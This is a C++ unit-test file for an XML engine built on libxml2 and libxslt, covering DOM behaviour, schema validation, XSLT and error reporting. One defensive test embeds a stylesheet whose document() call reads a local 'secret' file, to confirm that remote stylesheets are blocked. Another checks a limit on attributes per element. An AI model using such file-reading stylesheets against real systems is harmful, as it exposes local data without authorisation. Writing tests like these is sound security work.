  Ref<IXMLDOMAttribute> At = C->createAttribute(u"y");
  At->Set_value(String(u"<&>"));
  Ref<IXMLDOMElement> KE = QueryOrRaise<IXMLDOMElement>(K);
  KE->setAttributeNode(At);
  EXPECT_EQ(DOMVariantToStr(KE->getAttribute(u"y")), u"<&>");
  EXPECT_EQ(K->Get_xml(), u"<k x=\"1\" y=\"&lt;&amp;&gt;\">t</k>");
  // A text node between two others stays a node of its own.
  Ref<IXMLDOMText> T2 = B->createTextNode(u"u");
  K->appendChild(T2);
  EXPECT_EQ(K->Get_childNodes()->Get_length(), 2);
  // A removed branch keeps its namespaces when its former ancestors go.
  Ref<IXMLDOMDocument2> N = NewDoc();
  ASSERT_TRUE(N->loadXML(u"<r xmlns:p=\"urn:p\"><a><p:b p:c=\"1\"/></a></r>"));
  N->setProperty(u"SelectionNamespaces", String(u"xmlns:p='urn:p'"));
  Ref<IXMLDOMNode> PB = N->selectSingleNode(u"//p:b");
  Ref<IXMLDOMNode> PC = PB->selectSingleNode(u"@p:c");
  PB->Get_parentNode()->removeChild(PB);
  QueryOrRaise<IXMLDOMElement>(PB)->removeAttributeNode(QueryOrRaise<IXMLDOMAttribute>(PC));
  N->removeChild(N->Get_documentElement());
  EXPECT_EQ(PB->Get_namespaceURI(), u"urn:p");
  EXPECT_EQ(PC->Get_namespaceURI(), u"urn:p");
  B->Get_documentElement()->appendChild(PB);
  EXPECT_EQ(PB->Get_xml(), u"<p:b xmlns:p=\"urn:p\"/>");
  EXPECT_THROW(B->appendChild(B->createElement(u"second")), EXMLEngineError);
  EXPECT_THROW(K->appendChild(B->Get_documentElement()), EXMLEngineError);
}

// An attribute handle alone keeps the removed branch it belongs to: its
// element, the element's other attributes and the descendants stay
// readable after every other handle of the branch and the tree are gone.
TEST_F(XMLEngineTest, AnAttributeHandleKeepsItsRemovedBranch) {
  Ref<IXMLDOMDocument2> D = NewDoc();
  ASSERT_TRUE(D->loadXML(u"<r><a x=\"value\" z=\"2\"><b y=\"deep\"/></a></r>"));
  Ref<IXMLDOMNode> X = D->selectSingleNode(u"/r/a/@x");
  Ref<IXMLDOMNode> Y = D->selectSingleNode(u"/r/a/b/@y");
  D->Get_documentElement()->removeChild(D->selectSingleNode(u"/r/a"));
  ASSERT_TRUE(D->loadXML(u"<c/>"));
  EXPECT_EQ(X->Get_nodeName(), u"x");
  EXPECT_EQ(DOMVariantToStr(X->Get_nodeValue()), u"value");
  EXPECT_EQ(X->selectSingleNode(u"..")->Get_xml(), u"<a x=\"value\" z=\"2\"><b y=\"deep\"/></a>");
  X = nullptr;
  EXPECT_EQ(DOMVariantToStr(Y->Get_nodeValue()), u"deep");
  EXPECT_EQ(Y->selectSingleNode(u"../..")->Get_nodeName(), u"a");
  D = nullptr;
  EXPECT_EQ(Y->Get_nodeName(), u"y");
}

TEST_F(XMLEngineTest, SchemaCacheWithTwoNamespaces) {
  Put("a.xsd",
      "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\" targetNamespace=\"urn:a\" xmlns:b=\"urn:b\" "
      "elementFormDefault=\"qualified\"><xs:import namespace=\"urn:b\"/>"
      "<xs:element name=\"r\"><xs:complexType><xs:sequence><xs:any namespace=\"urn:b\"/></xs:sequence>"
      "</xs:complexType></xs:element></xs:schema>");
  Put("b.xsd",
      "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\" targetNamespace=\"urn:b\">"
      "<xs:element name=\"n\" type=\"xs:integer\"/></xs:schema>");
  Put("bad.xsd",
      "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\" targetNamespace=\"urn:c\">"
      "<xs:element name=\"n\" type=\"xs:nosuch\"/></xs:schema>");
  Ref<IXMLDOMSchemaCollection2> S = XMLEngine()->CreateSchemaCache();
  S->add(u"urn:a", URL("a.xsd"));
  S->add(u"urn:b", URL("b.xsd"));
  EXPECT_EQ(S->Get_length(), 2);
  EXPECT_EQ(S->Get_namespaceURI(1), u"urn:b");
  try {
    S->add(u"urn:c", URL("bad.xsd"));
    ADD_FAILURE();
  } catch (const EXMLEngineError& E) {
    // "URL#XPath", CR LF and the reason.
    EXPECT_TRUE(E.Message().starts_with(URL("bad.xsd") + u"#/xs:schema/xs:element")) << E.what();
    EXPECT_NE(E.Message().find(u"\r\n"), String::npos);
  }
  EXPECT_THROW(S->add(u"urn:wrong", URL("b.xsd")), EXMLEngineError);
  EXPECT_EQ(S->Get_length(), 2);
  Ref<IXMLDOMDocument2> D = NewDoc(false, true);
  D->_Set_schemas(Ref<IyObject>(S));
  EXPECT_TRUE(D->loadXML(u"<r xmlns=\"urn:a\"><n xmlns=\"urn:b\">12</n></r>"))
      << CharToUTF8Lenient(Err(D)->Get_reason());
  EXPECT_FALSE(D->loadXML(u"<r xmlns=\"urn:a\">\n<n xmlns=\"urn:b\">x</n></r>"));
  EXPECT_EQ(Err(D)->Get_errorCode(), XML_E_VALIDATE);
  EXPECT_EQ(Err(D)->Get_line(), 2);
  EXPECT_EQ(Err(D)->Get_errorXPath(), u"/*/*");
  // validate() of a loaded document.
  D->Set_validateOnParse(false);
  ASSERT_TRUE(D->loadXML(u"<r xmlns=\"urn:a\"><n xmlns=\"urn:b\">x</n></r>"));
  EXPECT_EQ(D->validate()->Get_errorCode(), XML_E_VALIDATE);
}

TEST_F(XMLEngineTest, StylesheetWithParameter) {
  Ref<IXMLDOMDocument2> X = NewDoc();
  ASSERT_TRUE(
      X->loadXML(u"<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
                 u"<xsl:output method=\"text\"/><xsl:param name=\"p\"/>"
                 u"<xsl:template match=\"/\"><xsl:value-of select=\"concat($p, count(//i))\"/>"
                 u"</xsl:template></xsl:stylesheet>"));
  Ref<IXMLDOMDocument2> In = NewDoc();
  ASSERT_TRUE(In->loadXML(u"<l><i/><i/></l>"));
  Ref<IXSLTemplate> T = XMLEngine()->CreateXSLTemplate();
  T->_Set_stylesheet(X);
  Ref<IXSLProcessor> P = T->createProcessor();
  P->Set_input(Ref<IyObject>(In));
  P->addParameter(u"p", String(u"n='"), u"");
  EXPECT_TRUE(P->transform());
  EXPECT_EQ(DOMVariantToStr(P->Get_output()), u"n='2");
  EXPECT_EQ(In->transformNode(X), u"2");
  Ref<IXMLDOMDocument2> Bad = NewDoc();
  ASSERT_TRUE(
      Bad->loadXML(u"<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
                   u"<xsl:template match=\"/\"><xsl:nosuch/></xsl:template></xsl:stylesheet>"));
  EXPECT_THROW(T->_Set_stylesheet(Bad), EXMLEngineError);
}

// A call of a function the processor lacks names the function as the
// stylesheet writes it, the stylesheet and the line of the instruction; a
// stylesheet that asks whether the function is there first runs.
TEST_F(XMLEngineTest, AnUnknownFunctionIsNamedWithItsPlace) {
  const String SheetURL = URL("s.xsl");
  Ref<IXMLDOMDocument2> X = NewDoc();
  ASSERT_TRUE(LoadText(X,
                       "<xsl:stylesheet version='1.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'\n"
                       "    xmlns:exsl='http://exslt.org/common'>\n"
                       "  <xsl:template match='/'><xsl:variable name='v'><a/></xsl:variable>\n"
                       "    <xsl:value-of select='count(exsl:node-set($v)/a)'/>\n"
                       "  </xsl:template></xsl:stylesheet>",
                       SheetURL));
  Ref<IXMLDOMDocument2> In = NewDoc();
  ASSERT_TRUE(In->loadXML(u"<i/>"));
  try {
    In->transformNode(X);
    ADD_FAILURE() << "the transformation ran";
  } catch (const EXMLEngineError& E) {
    EXPECT_EQ(E.Message(),
              u"The function exsl:node-set() of the namespace http://exslt.org/common is not known to "
              u"this processor (" +
                  SheetURL + u", line 4).\r\n");
    EXPECT_EQ(E.URL(), SheetURL);
    EXPECT_EQ(E.Line(), 4);
  }
  Ref<IXMLDOMDocument2> Asks = NewDoc();
  ASSERT_TRUE(LoadText(Asks,
                       "<xsl:stylesheet version='1.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'"
                       " xmlns:exsl='http://exslt.org/common'><xsl:output method='text'/>"
                       "<xsl:template match='/'><xsl:choose><xsl:when test=\"function-available('exsl:node-set')\">"
                       "yes</xsl:when><xsl:otherwise>no</xsl:otherwise></xsl:choose></xsl:template></xsl:stylesheet>",
                       SheetURL));
  EXPECT_EQ(In->transformNode(Asks), u"no");
}

TEST_F(XMLEngineTest, PoliciesOfLoadsOnTwoThreadsStayApart) {
  String DTD = Put("t.dtd", "<!ENTITY e 'from the dtd'>");
  std::string Text = "<!DOCTYPE r SYSTEM \"" + CharToUTF8Lenient(DTD) + "\"><r>&e;</r>";
  std::atomic<int> LocalOK{0}, RemoteRefused{0};
  auto Run = [&](String Base, std::atomic<int>& Count, bool Expect) {
    for (int I = 0; I < 200; ++I) {
      Ref<IXMLDOMDocument2> D = NewDoc(true, false);
      if (LoadText(D, Text, Base) == Expect) ++Count;
    }
  };
  std::thread A(Run, URL("t.xml"), std::ref(LocalOK), true);
  std::thread B(Run, String(u"http://server.example/t.xml"), std::ref(RemoteRefused), false);
  A.join();
  B.join();
  EXPECT_EQ(LocalOK, 200);
  EXPECT_EQ(RemoteRefused, 200);
}

TEST_F(XMLEngineTest, StylesheetFromAServerReadsNoLocalFile) {
  String Secret = Put("secret.xml", "<s>top secret</s>");
  std::string Sheet =
      "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
      "<xsl:output method=\"text\"/><xsl:template match=\"/\">[<xsl:value-of select=\"document('" +
      CharToUTF8Lenient(Secret) + "')\"/>]</xsl:template></xsl:stylesheet>";
  Ref<IXMLDOMDocument2> In = NewDoc();
  ASSERT_TRUE(In->loadXML(u"<i/>"));
  for (String Base : {String(u"http://server.example/x.xsl"), URL("x.xsl")}) {
    Ref<IXMLDOMDocument2> X = NewDoc();
    ASSERT_TRUE(LoadText(X, Sheet, Base));
    String Out;
    try {
      Out = In->transformNode(X);
    } catch (const EXMLEngineError&) {
      Out = u"[]";
    }
    bool Local = Base.starts_with(u"file:");
    EXPECT_EQ(Out, Local ? u"[top secret]" : u"[]") << CharToUTF8Lenient(Base);
  }
}

TEST(XMLEngineVersionTest, NamesTheRealLibraries) {
  RegisterXMLEngine();
  String V = XMLEngine()->getVersion();
  EXPECT_TRUE(V.starts_with(u"libxml2 2.")) << CharToUTF8Lenient(V);
  EXPECT_NE(V.find(u", libxslt 1."), String::npos);
}

// Text, Count times over.
std::string Repeated(const std::string& Text, int Count) {
  std::string R;
  for (int I = 0; I < Count; ++I) R += Text;
  return R;
}

// One start tag of Count attributes a0='0', a1='1', ...
std::string CrowdedTag(int Count) {
  std::string T = "<e";
  for (int I = 0; I < Count; ++I) T += " a" + std::to_string(I) + "='" + std::to_string(I) + "'";
  return T + "/>";
}

// At the bound a start tag's attributes load in order; past it the load
// fails at once with the tag's line, in the document, in an entity of its
// internal subset and in UTF-16 alike.
TEST_F(XMLEngineTest, AttributesOfOneElementAreBounded) {
  Ref<IXMLDOMDocument2> D = NewDoc();
  ASSERT_TRUE(LoadText(D, "<r>\n" + CrowdedTag(10000) + "</r>", Put("ok.xml", "")))
      << CharToUTF8Lenient(Err(D)->Get_reason());
  Ref<IXMLDOMNode> E = D->Get_documentElement()->Get_lastChild();
  Ref<IXMLDOMNamedNodeMap> A = E->Get_attributes();
  ASSERT_EQ(A->Get_length(), 10000);
  EXPECT_EQ(A->Get_item(0)->Get_nodeName(), u"a0");
  EXPECT_EQ(A->Get_item(9999)->Get_nodeName(), u"a9999");
  EXPECT_EQ(DOMVariantToStr(QueryOrRaise<IXMLDOMElement>(E)->getAttribute(u"a5000")), u"5000");

  std::string UTF16 = "\xFF\xFE";
  for (char C : "<r>" + CrowdedTag(10001) + "</r>") UTF16 += std::string{C, '\0'};
  const struct {
    std::string Text;
    Integer Line;
  } Cases[] = {
      {"<r>\n\n" + CrowdedTag(10001) + "</r>", 3},
      {"<!-- <e a='1'> -->\n<r>" + CrowdedTag(100000) + "</r>", 2},
      {"<?xml version='1.0'?>\n<!-- c -->\n<r>" + Repeated("<x a='1'/>\n", 1000) + CrowdedTag(10001) + "</r>", 1003},
      {"<!DOCTYPE r [\n<!ENTITY x \"" + CrowdedTag(10001) + "\">]>\n<r>&x;</r>", 2},
      {"<!DOCTYPE r [\n\n<!ENTITY x \"&#60;e/>&#60;" + CrowdedTag(10001).substr(1) + "\">]>\n<r>&x;</r>", 3},
      {UTF16, 1},
  };
  for (const auto& C : Cases) {
    EXPECT_FALSE(LoadText(D, C.Text, Put("crowded.xml", "")));
    EXPECT_EQ(Err(D)->Get_reason(), u"An element has more than 10000 attributes.\r\n");
    EXPECT_EQ(Err(D)->Get_line(), C.Line);
  }
  // Long stretches without a tag (text, a comment, a tag of many short
  // attributes) under the bound load as any other document.
  for (const std::string& Text :
       {"<r>" + std::string(200000, 'x') + "<e/></r>", "<r><!--" + std::string(200000, 'c') + "--></r>",
        "<r>" + Repeated("<x a='1'/>", 100) + CrowdedTag(10000) + "</r>"}) {
    EXPECT_TRUE(LoadText(D, Text, Put("long.xml", ""))) << CharToUTF8Lenient(Err(D)->Get_reason());
  }
  // A schema and a document a load reads as an external entity alike.
  Put("crowded.xsd", "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">" + CrowdedTag(10001) + "</xs:schema>");
  try {
    XMLEngine()->CreateSchemaCache()->add(u"", URL("crowded.xsd"));
    ADD_FAILURE() << "the schema was added";
  } catch (const EXMLEngineError& Error) {
    EXPECT_NE(Error.Message().find(u"An element has more than 10000 attributes."), String::npos) << Error.what();
  }
  Put("part.xml", CrowdedTag(10001));
  Ref<IXMLDOMDocument2> R = NewDoc(true);
  EXPECT_FALSE(LoadText(R, "<!DOCTYPE r [<!ENTITY p SYSTEM \"part.xml\">]>\n<r>&p;</r>", Put("outer.xml", "")));
  EXPECT_NE(Err(R)->Get_reason().find(u"An element has more than 10000 attributes."), String::npos)
      << CharToUTF8Lenient(Err(R)->Get_reason());
}

// Validity errors far down a long list of siblings (past line 65,535,
// where the engine keeps no line of its own) name the document, their
// line and their node; the document keeps its URL after validating, by
// its DTD while loading and by a schema afterwards.
// Errors name their nodes in the engine's XPath form: a position only
// where siblings share the name, counted among those of the same name (in a
// default namespace among all elements, written "*"), attributes after
// their element. Errors among the children of one element are named one
// after the other, and one before an earlier-named sibling still counts
// from the first child.
TEST_F(XMLEngineTest, ErrorsNameTheirNodesByPosition) {
  Put("p.xsd",
      "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema'><xs:element name='r'><xs:complexType>"
      "<xs:choice maxOccurs='unbounded'><xs:element name='a' type='xs:integer'/><xs:element name='b'/>"
      "<xs:element name='c'><xs:complexType><xs:sequence><xs:element name='a' type='xs:integer'/>"
      "</xs:sequence><xs:attribute name='n' type='xs:integer'/></xs:complexType></xs:element>"
      "</xs:choice></xs:complexType></xs:element></xs:schema>");
  Put("d.xsd",
      "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema' targetNamespace='urn:d' "
      "elementFormDefault='qualified'><xs:element name='r'><xs:complexType><xs:choice maxOccurs='unbounded'>"
      "<xs:element name='a' type='xs:integer'/><xs:element name='b'/></xs:choice></xs:complexType></xs:element>"
      "</xs:schema>");
  struct TyCase {
    const char* Schema;
    const char16_t* Namespace;
    std::string Text;
    std::vector<String> XPaths;
  } Cases[] = {
      {"p.xsd",
       u"",
       "<r><a>x</a><b/><a>1</a><a>y</a><c n='q'><a>z</a></c><b/><a>w</a></r>",
       {u"/r/a[1]", u"/r/a[3]", u"/r/c", u"/r/c/a", u"/r/a[4]"}},
      {"p.xsd", u"", "<r><b/><a>x</a><b/></r>", {u"/r/a"}},
      {"d.xsd", u"urn:d", "<r xmlns='urn:d'><a>1</a><b/><a>x</a><a>y</a></r>", {u"/*/*[3]", u"/*/*[4]"}},
  };
  for (const TyCase& C : Cases) {
    Ref<IXMLDOMSchemaCollection2> S = XMLEngine()->CreateSchemaCache();
    S->add(String(C.Namespace), URL(C.Schema));
    Ref<IXMLDOMDocument2> D = NewDoc();
    D->_Set_schemas(Ref<IyObject>(S));
    ASSERT_TRUE(LoadText(D, C.Text, URL("p.xml"))) << C.Text;
    auto XPaths = [](const Ref<IXMLDOMParseError>& Error) {
      const Ref<IXMLDOMParseErrorCollection> All = QueryOrRaise<IXMLDOMParseError2>(Error)->Get_allErrors();
      std::vector<String> Got;
      for (Integer I = 0; I < All->Get_length(); ++I) Got.push_back(All->Get_item(I)->Get_errorXPath());
      return Got;
    };
    EXPECT_EQ(XPaths(D->validate()), C.XPaths) << C.Text;
    // A worker's load validates with its stoppable walk over the tree:
    // the same paths.
    std::vector<String> OnTheWorker;
    OnWorker([&](TyXYZ30ThreadID) {
      Ref<IXMLDOMDocument2> L = NewDoc(false, true);
      L->_Set_schemas(Ref<IyObject>(S));
      EXPECT_FALSE(LoadText(L, C.Text, URL("p.xml"))) << C.Text;
      OnTheWorker = XPaths(L->Get_parseError());
    });
    EXPECT_EQ(OnTheWorker, C.XPaths) << C.Text;
  }
}

// A validity error names its element by line and the column of the name
// in its start tag, counted in UTF-16 units (a character of two units
// before it on the line), on whichever line: also an element's error at
// the end of its content, which comes after the errors of later lines.
TEST_F(XMLEngineTest, ValidityErrorsFindTheirColumnsOnEveryLine) {
  const Ref<IXMLDOMSchemaCollection2> S =
      CacheOf("c.xsd",
              "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema'><xs:element name='r'><xs:complexType>"
              "<xs:sequence><xs:element name='g' maxOccurs='unbounded'><xs:complexType><xs:sequence>"
              "<xs:element name='h'><xs:complexType><xs:attribute name='n' type='xs:integer'/></xs:complexType>"
              "</xs:element><xs:element name='i'/></xs:sequence></xs:complexType></xs:element></xs:sequence>"
              "</xs:complexType></xs:element></xs:schema>");
  const std::string Text =
      "<r>\n<g>\n<!--\xF0\x9D\x84\x9E--><h n='x'/>\n</g>\n<g><h/><i/></g>\n  <g><h n='y'/><i/></g>\n</r>";
  auto Places = [&] {
    Ref<IXMLDOMDocument2> D = NewDoc(false, true);
    D->_Set_schemas(Ref<IyObject>(S));
    EXPECT_FALSE(LoadText(D, Text, URL("c.xml")));
    std::vector<std::string> R;
    const Ref<IXMLDOMParseErrorCollection> All = Err(D)->Get_allErrors();
    for (Integer I = 0; I < All->Get_length(); ++I)
      R.push_back(std::to_string(All->Get_item(I)->Get_line()) + ":" + std::to_string(All->Get_item(I)->Get_linepos()));
    return R;
  };
  const std::vector<std::string> Expected = {"3:11", "2:2", "6:7"};
  EXPECT_EQ(Places(), Expected);
  std::vector<std::string> OnWorkerPlaces;
  OnWorker([&](TyXYZ30ThreadID) { OnWorkerPlaces = Places(); });
  EXPECT_EQ(OnWorkerPlaces, Expected);
}

TEST_F(XMLEngineTest, ValidityErrorsDeepInALongListNameTheDocument) {
  Put("n.xsd",
      "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\"><xs:element name=\"r\"><xs:complexType>"
      "<xs:sequence><xs:element name=\"a\" type=\"xs:integer\" maxOccurs=\"unbounded\"/></xs:sequence>"
      "</xs:complexType></xs:element></xs:schema>");
  std::string Body;
  for (int I = 0; I < 70000; ++I) Body += I == 69000 ? "<a>x</a>\n" : "<a>1</a>\n";
  const std::string Subset = "<!DOCTYPE r [<!ELEMENT r (a)*><!ELEMENT a (#PCDATA)><!ELEMENT b EMPTY>]>\n";
  Ref<IXMLDOMDocument2> D = NewDoc(false, true);
  EXPECT_FALSE(LoadText(D, Subset + "<r>\n" + Body + "<b/></r>", URL("dtd.xml")));
  EXPECT_EQ(Err(D)->Get_errorCode(), XML_E_VALIDATE);
  EXPECT_EQ(Err(D)->Get_url(), URL("dtd.xml"));
  EXPECT_EQ(Err(D)->Get_line(), 2) << "the error stands on the start tag of r";

  Ref<IXMLDOMSchemaCollection2> S = XMLEngine()->CreateSchemaCache();
  S->add(u"", URL("n.xsd"));
  D = NewDoc(false, false);
  D->_Set_schemas(Ref<IyObject>(S));
  ASSERT_TRUE(LoadText(D, "<r>\n" + Body + "</r>", URL("xsd.xml")));
  const auto E = QueryOrRaise<IXMLDOMParseError2>(D->validate());
  EXPECT_EQ(E->Get_errorCode(), XML_E_VALIDATE);
  EXPECT_EQ(E->Get_url(), URL("xsd.xml"));
  EXPECT_EQ(E->Get_line(), 69002);
  EXPECT_EQ(E->Get_errorXPath(), u"/r/a[69001]");
  EXPECT_EQ(D->Get_url(), URL("xsd.xml")) << "the document lost its URL";
}

// Every error of a validation, as text: code, line, column, XPath, URL,
// reason, key and parameters.
std::vector<std::string> ValidationOutcome(const Ref<IXMLDOMParseError>& Error) {
  std::vector<std::string> R;
  const Ref<IXMLDOMParseErrorCollection> All = QueryOrRaise<IXMLDOMParseError2>(Error)->Get_allErrors();
  for (Integer I = 0; I < All->Get_length(); ++I) {
    const Ref<IXMLDOMParseError2> E = All->Get_item(I);
    R.push_back(std::to_string(E->Get_errorCode()) + " " + std::to_string(E->Get_line()) + ":" +
                std::to_string(E->Get_linepos()) + " " + U8(E->Get_errorXPath()) + " " + U8(E->Get_url()) + " " +
                U8(E->Get_reason()));
    // The key and the parameters the error's improver reads.
    const Ref<IyXMLDOMParseErrorKey> Key = Query<IyXMLDOMParseErrorKey>(E);
    R.back() += " key " + (Key ? U8(Key->getReasonID()) : std::string());
    for (Integer P = 0; P < E->Get_errorParametersCount(); ++P) R.back() += " [" + U8(E->errorParameters(P)) + "]";
  }
  return R;
}

// A runner's worker validates a parsed tree as a stream of events, which it
// can leave between elements, and a load of a document without a DOCTYPE
// while the parse builds the tree: its errors are those the main thread's
// validation of the same tree reports, with the same lines, columns,
// paths and URL, in the same order.
TEST_F(XMLEngineTest, AWorkersSchemaValidationReportsWhatTheMainThreadsDoes) {
  Put("w.xsd",
      "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema' xmlns:w='urn:w' targetNamespace='urn:w' "
      "elementFormDefault='qualified'>"
      "<xs:element name='r'><xs:complexType><xs:sequence>"
      "<xs:element name='a' minOccurs='0' maxOccurs='unbounded'><xs:complexType><xs:simpleContent>"
      "<xs:extension base='xs:integer'><xs:attribute name='n' type='xs:integer'/>"
      "<xs:attribute name='k'><xs:simpleType><xs:restriction base='xs:string'>"
      "<xs:enumeration value='a&amp;b'/><xs:enumeration value='c'/></xs:restriction></xs:simpleType>"
      "</xs:attribute></xs:extension></xs:simpleContent></xs:complexType></xs:element>"
      "<xs:element name='g' minOccurs='0' maxOccurs='unbounded'><xs:complexType><xs:sequence>"
      "<xs:element name='h' type='xs:string'/><xs:element name='i' type='xs:string'/></xs:sequence>"
      "</xs:complexType></xs:element>"
      "<xs:element name='e' minOccurs='0' nillable='true' type='xs:date'/>"
      "</xs:sequence></xs:complexType></xs:element></xs:schema>");
  // IDs and references to them, of types the schema derives from the
  // built-in ones in a schema it includes.
  Put("it.xsd",
      "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema' targetNamespace='urn:i'>"
      "<xs:simpleType name='key'><xs:restriction base='xs:ID'/></xs:simpleType>"
      "<xs:simpleType name='ref'><xs:restriction base='xs:IDREF'/></xs:simpleType>"
      "<xs:simpleType name='refs'><xs:list itemType='xs:IDREF'/></xs:simpleType></xs:schema>");
  Put("i.xsd",
      "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema' xmlns:i='urn:i' targetNamespace='urn:i' "
      "elementFormDefault='qualified'><xs:include schemaLocation='it.xsd'/>"
      "<xs:element name='r'><xs:complexType><xs:sequence>"
      "<xs:element name='d' maxOccurs='unbounded'><xs:complexType><xs:attribute name='id' type='i:key'/>"
      "<xs:attribute name='to' type='i:ref'/><xs:attribute name='all' type='i:refs'/></xs:complexType>"
      "</xs:element></xs:sequence></xs:complexType></xs:element></xs:schema>");
  const std::string Head = "<r xmlns='urn:w' xmlns:xsi='http://www.w3.org/2001/XMLSchema-instance'>\n";
  Ref<IXMLDOMSchemaCollection2> S = XMLEngine()->CreateSchemaCache(), SI = XMLEngine()->CreateSchemaCache();
  S->add(u"urn:w", URL("w.xsd"));
  SI->add(u"urn:i", URL("i.xsd"));
  // Past line 65,535 an element's line comes from the nodes around it.
  std::string Long = Head;
  for (int I = 0; I < 70000; ++I) Long += I == 3 || I == 69000 ? "<a n='x'>1</a>\n" : "<a>1</a>\n";
  Long += "<g>t<h/><i/></g>\n<g><h/></g>\n</r>";
  const std::vector<std::pair<Ref<IXMLDOMSchemaCollection2>, std::string>> Cases = {
      // An attribute's value, on a start tag over two lines, and a valid
      // "&" in an enumerated value beside an invalid one; values with "&"
      // before and after others of one start tag.
      {S, Head + "<a n='1'>1</a>\n<a\n n='x'>2</a>\n<a k='a&amp;b'>3</a><a k='a&amp;c'>4</a>\n"
                 "<a n='y' k='a&amp;c'>5</a><a k='a&amp;d' n='z'>6</a><a n='2' k='a&amp;b'>7</a>\n</r>"},
      // Element content: a missing child at the content's end, a child out
      // of place, text where none is allowed, a CDATA value.
      {S, Head + "<g><h/></g>\n<g><i/><h/></g>\n<g>t<h/><i/></g>\n<a><![CDATA[x]]></a>\n</r>"},
      // A nil element, a nil one with content, an element out of order and
      // an unknown one in a prefixed namespace.
      {S, Head + "<e xsi:nil='true'/>\n<e xsi:nil='true'>2020-01-01</e><a>1</a>\n<p:z xmlns:p='urn:w'/>\n</r>"},
      // Character data the parse hands over in pieces is one text of the
      // tree: split by references, longer than one piece, and CDATA
      // sections one after the other; a comment parts two texts, and a
      // text after a child stands beside it.
      {S, Head +
              "<a><![CDATA[1]]><![CDATA[x]]></a>\n<a><![CDATA[1]]>2</a><a>&#x31;&amp;</a>\n<g>a&amp;b&lt;c<h/><i/></"
              "g>\n<g>" +
              std::string(700, 't') + "<h/><i/></g>\n<g>t<!--c-->u<h/><i/></g>\n<g><h/>t<i/>\n</g>\n</r>"},
      {S, Long},
      // An ID given twice (the second on line 4), a reference and a list of
      // references naming IDs that no element has.
      {SI, "<r xmlns='urn:i'>\n<d id='a'/>\n<d id='b' to='a' all='a b'/>\n<d id='a' to='z' all='b y'/>\n</r>"},
      // IDs that differ, one of them no name, and references beside them
      // repeating a value (no ID type): validated as a stream on a worker.
      {SI, "<r xmlns='urn:i'>\n<d id='a' to='b'/>\n<d id='b' to='b'/>\n<d id='1c'/>\n</r>"},
      // An ID repeated with blanks around it.
      {SI, "<r xmlns='urn:i'>\n<d id='a'/>\n<d id='b'/>\n<d id=' a '/>\n</r>"},
      // A valid document.
      {S, Head + "<a n='2' k='c'>5</a><g><h>x</h><i/></g><e>2020-01-01</e></r>"},
  };
  for (const auto& Case : Cases) {
    const Ref<IXMLDOMSchemaCollection2>& Cache = Case.first;
    const std::string& Text = Case.second;
    Ref<IXMLDOMDocument2> D = NewDoc();
    D->_Set_schemas(Ref<IyObject>(Cache));
    ASSERT_TRUE(LoadText(D, Text, URL("w.xml"))) << Text;
    // A load that validates as it parses goes the same way (and places
    // its errors on their start tags).
    auto ValidatingLoad = [&] {
      Ref<IXMLDOMDocument2> L = NewDoc(false, true);
      L->_Set_schemas(Ref<IyObject>(Cache));
      LoadText(L, Text, URL("w.xml"));
      return ValidationOutcome(L->Get_parseError());
    };
    const std::vector<std::string> Main = ValidationOutcome(D->validate()), MainLoad = ValidatingLoad();
    std::vector<std::string> Worker, WorkerLoad;
    OnWorker([&](TyXYZ30ThreadID) {
      Worker = ValidationOutcome(D->validate());
      WorkerLoad = ValidatingLoad();
    });
    EXPECT_EQ(Worker, Main) << Text;
    EXPECT_EQ(WorkerLoad, MainLoad) << Text;
    EXPECT_EQ(Main.empty(), &Text == &Cases.back().second) << Text;
    if (Cache == SI) {
      ASSERT_FALSE(Main.empty());
      EXPECT_NE(Main[0].find(" 4:"), std::string::npos) << Main[0];
    }
  }
}

// A worker that may run on one processor only validates its load after the
// parse, on its own thread: a validating thread beside the parse would take
// turns with it on that processor. Its errors are those of the load that
// validates beside the parse, and of the main thread's.
TEST_F(XMLEngineTest, AWorkerOnOneProcessorValidatesItsLoadAfterTheParse) {
  const Ref<IXMLDOMSchemaCollection2> S =
      CacheOf("o.xsd",
              "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema'><xs:element name='r'><xs:complexType>"
              "<xs:sequence><xs:element name='a' type='xs:integer' maxOccurs='unbounded'/></xs:sequence>"
              "</xs:complexType></xs:element></xs:schema>");
  std::string Text = "<r>\n";
  for (int I = 0; I < 3000; ++I) Text += I % 1000 == 7 ? "<a>x</a>\n" : "<a>1</a>\n";
  Text += "</r>";
  auto ValidatingLoad = [&] {
    Ref<IXMLDOMDocument2> L = NewDoc(false, true);
    L->_Set_schemas(Ref<IyObject>(S));
    LoadText(L, Text, URL("o.xml"));
    return ValidationOutcome(L->Get_parseError());
  };
  const std::vector<std::string> Main = ValidatingLoad();
  ASSERT_EQ(Main.size(), 3u);
  cpu_set_t All;
  ASSERT_EQ(sched_getaffinity(0, sizeof(All), &All), 0);
  const bool Several = CPU_COUNT(&All) > 1;
  std::vector<std::string> Beside, Alone;
  bool FollowsBeside = false, FollowsAlone = true;
  OnWorker([&](TyXYZ30ThreadID) {
    FollowsBeside = xmlengine::TyValidationFollower::For(Ref<IyObject>(S)) != nullptr;
    Beside = ValidatingLoad();
    cpu_set_t One;
    CPU_ZERO(&One);
    CPU_SET(sched_getcpu(), &One);
    ASSERT_EQ(sched_setaffinity(0, sizeof(One), &One), 0);
    FollowsAlone = xmlengine::TyValidationFollower::For(Ref<IyObject>(S)) != nullptr;
    Alone = ValidatingLoad();
  });
  EXPECT_FALSE(FollowsAlone);
  EXPECT_EQ(FollowsBeside, Several);
  EXPECT_EQ(Beside, Main);
  EXPECT_EQ(Alone, Main);
}

